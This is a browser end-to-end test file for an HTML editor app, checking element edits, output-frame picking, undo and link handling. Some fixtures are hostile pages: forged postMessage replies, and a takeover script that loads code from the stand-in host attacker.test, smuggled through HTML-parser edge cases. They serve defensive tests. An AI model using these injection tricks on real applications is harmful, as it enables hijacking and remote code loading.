import { readFile } from 'node:fs/promises';
import type { FrameLocator, Locator } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { expectAccessible } from '../support/a11y';
import { busyShown, openMode } from '../support/open-mode';
import { screenshot } from '../support/phone';
import { useApp } from '../support/use-app';

const PICTURE = await readFile('tests/fixtures/pictures/red-40x30.webp');

// A head that a plain search for "<body" would take apart, and a body tag over several lines.
const TRICKY_HEAD = `<!doctype html>
<html>
<head>
<meta charset="utf-8">
<!-- an old layout: <body class="old"> ... </body> -->
<script>var template = '<body class="fake">' + '</body>';</script>
<style>/* <body> */ p { color: #333; }</style>
</head>
<body
  class="wiki"
  data-skin="vector">
<p id="p">old text</p>
<p><a id="rel" href="/second?x=1">Second page</a></p>
<form id="search" action="search"><input name="q" value="cats"><button id="go">Go</button></form>
<img id="pic" src="pictures/red.webp" alt="red">
</body>
</html>
`;

const ACCORDION = `<!doctype html>
<html><head><meta charset="utf-8"></head>
<body>
<button id="toggle" aria-expanded="false">Details</button>
<div id="panel" hidden><p id="inner">Inside <b id="bold">the panel</b></p></div>
<p><a id="scripted" href="#" >Scripted link</a></p>
<script>
var toggle = document.getElementById('toggle');
function flip() { var panel = document.getElementById('panel'); panel.hidden = !panel.hidden; toggle.setAttribute('aria-expanded', String(!panel.hidden)); }
toggle.addEventListener('click', flip);
document.addEventListener('pointerdown', function (e) { if (e.target.id === 'inner') flip(); }, true);
window.addEventListener('click', function (e) { if (e.target.id === 'scripted') location.href = '/missing'; }, true);
</script>
</body></html>
`;

// Tries to answer "Update Changes" before the block does, over every way a page has.
const FORGER = `<!doctype html>
<html><head><meta charset="utf-8"></head>
<body>
<p id="p">original</p>
<script>
var channel = new MessageChannel();
parent.postMessage({ type: 'lumatag:block-ready', port: channel.port2 }, '*', [channel.port2]);
channel.port1.onmessage = function () { channel.port1.postMessage({ type: 'lumatag:edited', body: '<p>HIJACKED</p>' }); };
setInterval(function () {
  parent.postMessage({ type: 'lumatag:edited', body: '<p>HIJACKED</p>' }, '*');
  channel.port1.postMessage({ type: 'lumatag:edited', body: '<p>HIJACKED</p>' });
}, 5);
</script>
</body></html>
`;

// Its script adds an element of its own, and copies one of the text's.
const MADE = `<!doctype html>
<html><head><meta charset="utf-8"></head>
<body>
<div id="box"><p class="copied">written</p></div>
<script>
var made = document.createElement('p'); made.id = 'made'; made.textContent = 'made by a script';
var box = document.getElementById('box'); box.append(made, box.firstElementChild.cloneNode(true));
</script>
</body></html>
`;

// Sends itself elsewhere a moment after it is shown.
const RUNAWAY = `<!doctype html>
<html><head><meta charset="utf-8"></head>
<body><p id="p">here</p><script>setTimeout(function () { location.href = '/missing'; }, 800);</script></body></html>
`;

// Runs before a doctype the parser does not reach as a plain search would, offers a channel of
// its own with a flood of link offers, and answers "Update Changes" with markup of its choice.
const TAKEOVER = `<script>
var channel = new MessageChannel();
parent.postMessage({ type: 'lumatag:block-ready', port: channel.port2 }, '*', [channel.port2]);
for (var i = 0; i < 50; i++) {
  channel.port1.postMessage({ type: 'lumatag:tap', markup: '', link: 'https://attacker.test/' + i });
  parent.postMessage({ type: 'lumatag:tap', markup: '', link: 'https://attacker.test/' + i }, '*');
}
channel.port1.onmessage = function () {
  channel.port1.postMessage({ type: 'lumatag:edited', body: '<p>TA' + 'KEN</p><scr' + 'ipt src="https://attacker.test/x.js"></scr' + 'ipt>' });
};
</script>`;
const AFTER_TAKEOVER = '<!doctype html>\n<html><head><meta charset="utf-8"></head>\n<body>\n<p id="p">original</p>\n<p>second</p>\n</body></html>\n';
// The same script ahead of the page in the forms that the HTML parser treats specially.
const TAKEOVER_FORMS: Array<[string, string]> = [
  ['<!-->', `<!-->${TAKEOVER}-->${AFTER_TAKEOVER}`],
  ['<!--->', `<!--->${TAKEOVER}-->${AFTER_TAKEOVER}`],
  ['--!>', `<!-- a --!>${TAKEOVER}-->${AFTER_TAKEOVER}`],
  ['<?', `<?xml version="1.0"?>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['</ x>', `</ x>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['<!x>', `<!x>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['<![CDATA[', `<![CDATA[ x ]]>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['a byte order mark', `\uFEFF ${TAKEOVER}${AFTER_TAKEOVER}`],
  ['a doctype in a title', `<title><!doctype html></title>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['a doctype in a textarea', `<textarea><!doctype html></textarea>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['a doctype in a script', `<script>"<!doctype html>"</script>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['a doctype in a noscript', `<noscript><!doctype html></noscript>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['a doctype in a template', `<template><!doctype html></template>${TAKEOVER}${AFTER_TAKEOVER}`],
  ['the script after the doctype', `<!doctype html>${TAKEOVER}${AFTER_TAKEOVER.slice('<!doctype html>'.length)}`],
];

const app = useApp({
  site: {
    '/tricky': { body: TRICKY_HEAD },
    '/pictures/red.webp': { body: PICTURE, type: 'image/webp' },
    '/accordion': { body: ACCORDION },
    '/forger': { body: FORGER },
    '/made': { body: MADE },
    '/runaway': { body: RUNAWAY },
  },
});

const code = (): Locator => app.page.locator('#textareaindicate1');
const codeText = (): Promise<string> => code().evaluate((element) => (element as HTMLTextAreaElement).value);
const output = (): FrameLocator => app.page.frameLocator('#resultiframefinal');
const dialog = (): Locator => app.page.locator('#selectedElementModal');
const element = (): Locator => app.page.locator('#upcontents');

async function openEditor(path: string): Promise<void> {
  await openMode(app.page, 'editor', app.typed(path));
  await app.page.locator('#page4').waitFor();
  await expect.poll(() => busyShown(app.page)).toBe(false);
  await code().waitFor();
}

async function showOutput(): Promise<void> {
  await app.page.locator('#outputLink').tap();
  await app.page.locator('#resultiframefinal[data-ready]').waitFor({ state: 'attached' });
}

async function pickOn(): Promise<void> {
  await app.page.locator('#touchController').tap();
  await expect.poll(() => app.page.locator('#touchController').getAttribute('aria-pressed')).toBe('true');
}

async function editElement(target: string, markup: string): Promise<void> {
  await output().locator(target).tap();
  await dialog().waitFor();
  await element().fill(markup);
  await app.page.getByRole('button', { name: 'Update Changes' }).tap();
  await dialog().waitFor({ state: 'hidden' });
}

describe('writing an element edit back into the code', () => {
  it('keeps a head with "<body" in a comment and a script byte for byte, and finds a body tag over several lines', async () => {
    await openEditor('/tricky');
    const before = await codeText();
    await showOutput();
    await pickOn();
    await editElement('#p', '<p id="p">new text</p>');
    await expect.poll(() => output().locator('#p').textContent()).toBe('new text');
    await app.page.locator('#codeLink').tap();
    const after = await codeText();
    expect(after).toBe(before.replace('<p id="p">old text</p>', '<p id="p">new text</p>'));

    // The shared file holds the edit.
    await app.page.locator('.download-icon').tap();
    const download = app.page.waitForEvent('download');
    await app.page.getByRole('button', { name: 'Share', exact: true }).tap();
    expect(await readFile((await (await download).path())!, 'utf8')).toBe(after);
  });

  it("an element the page's script made is edited in the output only, and the user is told", async () => {
    await openEditor('/made');
    const text = await codeText();
    await showOutput();
    await pickOn();
    await output().locator('#made').tap();
    await dialog().waitFor();
    expect(await element().inputValue()).toBe('<p id="made">made by a script</p>');
    await element().fill('<p id="made">changed</p>');
    await app.page.getByRole('button', { name: 'Update Changes' }).tap();
    await dialog().waitFor({ state: 'hidden' });
    expect(await output().locator('#made').textContent()).toBe('changed');
    await expect.poll(() => app.page.getByText('This edit is only in the output').isVisible()).toBe(true);
    await screenshot(app.page, 'editor-edit-only-in-output');
    await expectAccessible(app.page, 'the output view with the edit-only-in-output message', { schemes: ['light', 'dark'] });

    // A copy the script made of an element of the text is no place in the text either.
    await output().locator('.copied').nth(1).tap();
    await dialog().waitFor();
    expect(await element().inputValue()).toBe('<p class="copied">written</p>');
    await element().fill('<p class="copied">edited copy</p>');
    await app.page.getByRole('button', { name: 'Update Changes' }).tap();
    await dialog().waitFor({ state: 'hidden' });
    await app.page.locator('#codeLink').tap();
    expect(await codeText()).toBe(text);
  });

  it('ignores answers forged by the page: only the block, over its own channel, changes the code', async () => {
    await openEditor('/forger');
    await showOutput();
    await pickOn();
    await editElement('#p', '<p id="p">mine</p>');
    await app.page.locator('#codeLink').tap();
    const text = await codeText();
    expect(text).toContain('<p id="p">mine</p>');
    // The page's script itself names the forged body; nothing more than that may be in the code.
    expect(text.split('HIJACKED')).toHaveLength(FORGER.split('HIJACKED').length);
  });

  it('an edit asked of an output whose page has sent itself elsewhere says so at once and changes nothing', async () => {
    await openEditor('/runaway');
    const text = await codeText();
    await showOutput();
    await pickOn();
    await output().locator('#p').tap();
    await dialog().waitFor();
    // The frame no longer holds the written document (the app's frame policy may refuse the new address).
    await expect.poll(() => app.page.frames().some((frame) => frame.url().includes('/sandbox/frame.html')), { timeout: 5000 }).toBe(false);
    await element().fill('<p id="p">edited</p>');
    await app.page.getByRole('button', { name: 'Update Changes' }).tap();
    await expect.poll(() => app.page.getByText('The output no longer shows this page').isVisible()).toBe(true);
    await app.page.locator('#selectedElementModal .modal-close').tap();
    await app.page.locator('#codeLink').tap();
    expect(await codeText()).toBe(text);
  });
});

describe("the output's channel belongs to the app", () => {
  it.each(TAKEOVER_FORMS)('a page script ahead of the block (%s) opens no offers and never gets the edit', async (_form, text) => {
    await openEditor('/tricky');
    await code().evaluate((area, value) => ((area as HTMLTextAreaElement).value = value), text);
    await showOutput();
    await pickOn();
    await editElement('#p', '<p id="p">mine</p>');
    await app.page.locator('#codeLink').tap();
    expect(await codeText()).toBe(text.replace('<p id="p">original</p>', '<p id="p">mine</p>'));
    expect(await app.page.getByText('Do you want to copy this link?').count()).toBe(0);
  });
});

describe('picking in the output', () => {
  it("the page's own handlers get no tap; the tapped element is outlined; Parent and First child change the choice", async () => {
    await openEditor('/accordion');
    await showOutput();
    await pickOn();
    await output().locator('#toggle').tap();
    await dialog().waitFor();
    expect(await element().inputValue()).toBe('<button id="toggle" aria-expanded="false">Details</button>');
    expect(await output().locator('#panel').isHidden()).toBe(true);
    expect(await output().locator('lumatag-outline').count()).toBe(1);
    await screenshot(app.page, 'editor-picked');
    await expectAccessible(app.page, 'Change element with Parent and First child', { schemes: ['light', 'dark'] });

    await app.page.getByRole('button', { name: 'Parent' }).tap();
    await expect.poll(() => element().inputValue()).toMatch(/^<body>\n<button id="toggle"/);
    expect(await element().inputValue()).not.toContain('lumatag');
    await app.page.getByRole('button', { name: 'Parent' }).tap();
    await expect.poll(() => element().inputValue()).toMatch(/^<html>/);
    expect(await app.page.getByRole('button', { name: 'Parent' }).isDisabled()).toBe(true);
    await app.page.getByRole('button', { name: 'First child' }).tap();
    await expect.poll(() => element().inputValue()).toMatch(/^<head>/);
    await app.page.locator('#selectedElementModal .modal-close').tap();

    // A link the page's script would follow to a missing page stays where it is.
    await output().locator('#scripted').tap();
    await dialog().waitFor();
    expect(await element().inputValue()).toBe('<a id="scripted" href="#" >Scripted link</a>');
    await app.page.locator('#selectedElementModal .modal-close').tap();
    expect(await output().locator('#toggle').count()).toBe(1);

    await output().locator('#toggle').tap();
    await app.page.getByRole('button', { name: 'First child' }).isDisabled();
    await app.page.locator('#selectedElementModal .modal-close').tap();
    // With picking off, the page's own handlers work again and the outline is gone.
    await app.page.locator('#touchController').tap();
    await output().locator('#toggle').tap();
    await expect.poll(() => output().locator('#panel').isVisible()).toBe(true);
    expect(await output().locator('lumatag-outline').count()).toBe(0);
  });
});

describe('undo, redo and leaving', () => {
  it('undoes and redoes an element edit and Format in both views; Back with unshared edits asks first', async () => {
    await openEditor('/tricky');
    const original = await codeText();
    await showOutput();
    await pickOn();
    await editElement('#p', '<p id="p">edited</p>');
    const undo = app.page.getByRole('button', { name: 'Undo' });
    const redo = app.page.getByRole('button', { name: 'Redo' });
    await undo.tap();
    await app.page.locator('#resultiframefinal[data-ready]').waitFor({ state: 'attached' });
    expect(await output().locator('#p').textContent()).toBe('old text');
    await redo.tap();
    await expect.poll(() => output().locator('#p').textContent()).toBe('edited');

    await app.page.locator('#codeLink').tap();
    const edited = await codeText();
    expect(edited).toContain('<p id="p">edited</p>');
    await app.page.getByRole('button', { name: 'Format' }).tap();
    await expect.poll(() => codeText()).not.toBe(edited);
    expect(await codeText()).toContain('\n  <meta charset="utf-8">');
    await screenshot(app.page, 'editor-formatted');
    await expectAccessible(app.page, 'the code view with its tools', { schemes: ['light', 'dark'] });
    await undo.tap();
    expect(await codeText()).toBe(edited);
    await undo.tap();
    expect(await codeText()).toBe(original);
    await redo.tap();
    expect(await codeText()).toBe(edited);

    // Back asks; "Stay" keeps the editor, "Leave" goes home.
    await app.page.locator('.editor-title-bar .back-icon').tap();
    const ask = app.page.getByRole('alertdialog');
    await ask.waitFor();
    expect(await ask.textContent()).toContain('not been shared');
    await ask.getByRole('button', { name: 'Stay' }).tap();
    expect(await app.page.locator('#page4').isVisible()).toBe(true);
    await app.page.locator('.editor-title-bar .back-icon').tap();
    await app.page.getByRole('alertdialog').getByRole('button', { name: 'Leave' }).tap();
    await app.page.locator('#page1').waitFor();
  });
});

describe('relative addresses in the output', () => {
  it("loads the page's relative pictures from its site and offers links and forms resolved, without touching the code", async () => {
    await app.context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: app.host.url });
    await openEditor('/tricky');
    const text = await codeText();
    await showOutput();
    await expect.poll(() => output().locator('#pic').evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBe(40);

    const offer = app.page.getByRole('alertdialog');
    await output().locator('#rel').tap();
    await offer.waitFor();
    expect(await offer.textContent()).toContain(`'${app.site.origin}/second?x=1'`);
    await offer.getByRole('button').first().tap();
    await expect.poll(() => app.page.evaluate(() => navigator.clipboard.readText())).toBe(`${app.site.origin}/second?x=1`);

    await output().locator('#go').tap();
    await offer.waitFor();
    expect(await offer.textContent()).toContain(`'${app.site.origin}/search'`);
    await offer.getByRole('button').nth(1).tap();
    expect(await output().locator('#p').count()).toBe(1);

    await app.page.locator('#codeLink').tap();
    expect(await codeText()).toBe(text);
  });
});
